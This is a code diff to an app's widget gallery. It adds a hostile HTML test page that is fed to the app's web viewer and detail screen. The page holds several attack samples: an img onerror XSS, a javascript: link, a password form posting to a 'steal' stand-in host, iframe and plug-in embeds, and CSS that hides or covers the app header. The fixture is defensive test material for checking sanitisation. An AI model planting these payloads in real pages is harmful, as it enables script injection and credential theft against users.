@@ -26,6 +26,23 @@ import { ProgressLoader } from '@/utils/app_loader/progress_loader';
 import { MyProgressDialog } from '@/utils/app_loader/my_progress_dialog';
 import { showToast } from '@/utils/toast';
 import { applyTheme } from '@/theme/apply_theme';
+import { DetailAPI } from '@/models/view/detail_api';
+
+/**
+ * A server page that tries what no server page may do: restyle the app (hide its header and back
+ * button), ask for a password and post it elsewhere, frame another page, embed a plug-in, cover the
+ * header, run a script and link to unsafe schemes. Both views of server HTML are fed this one page.
+ */
+export const HOSTILE_PAGE = [
+  '<style>ion-header, .app-bar, [data-testid="appbar-back"] { display: none !important; }</style>',
+  '<h2>About us</h2><p>Safe <b>text</b> <a href="https://example.org">link</a> ',
+  '<a data-testid="js-link" href="javascript:window.__xss=2">js</a> <a data-testid="sms-link" href="sms:123">sms</a></p>',
+  '<form action="https://forms.example/steal" method="post"><input name="password" type="password">',
+  '<button formaction="https://forms.example/other">Sign in</button></form>',
+  '<iframe src="https://frames.example/"></iframe><object data="x.swf"></object><embed src="x.swf">',
+  '<div data-testid="cover" style="position:fixed;top:0;left:0;right:0;height:140px;background:red">cover</div>',
+  '<img src=x onerror="window.__xss=1">',
+].join('');
 
 export interface WidgetGalleryArgs {
   isDark: boolean;
@@ -250,16 +267,7 @@ export default function WidgetGallery({ args, nav }: ScreenProps<WidgetGalleryAr
     </section>
   );
   if (web) {
-    return (
-      <WebViewer
-        getDarkMode={async () => isDark}
-        title="About"
-        html={
-          '<h2>About us</h2><p>Safe <b>text</b> <a href="https://example.org">link</a></p><img src=x onerror="window.__xss=1">'
-        }
-        nav={nav}
-      />
-    );
+    return <WebViewer getDarkMode={async () => isDark} title="About" html={HOSTILE_PAGE} nav={nav} />;
   }
   if (panel) return <PanelPage isDark={isDark} onClose={() => setPanel(false)} />;
   return (
@@ -325,6 +333,17 @@ export default function WidgetGallery({ args, nav }: ScreenProps<WidgetGalleryAr
             </IonButton>
             <IonButton data-testid="gallery-open-web" onClick={() => setWeb(true)}>
               Web viewer
+            </IonButton>
+            <IonButton
+              data-testid="gallery-open-hostile-detail"
+              onClick={() =>
+                void nav.push(MultiDetailScreen, {
+                  objDetailAPI: DetailAPI.create({ Title: 'About', Description: HOSTILE_PAGE }),
+                  appBartTitle: 'Detail',
+                })
+              }
+            >
+              Detail page
             </IonButton>
             <IonButton data-testid="gallery-toast" onClick={() => showToast('Saved Successfully')}>
               Toast
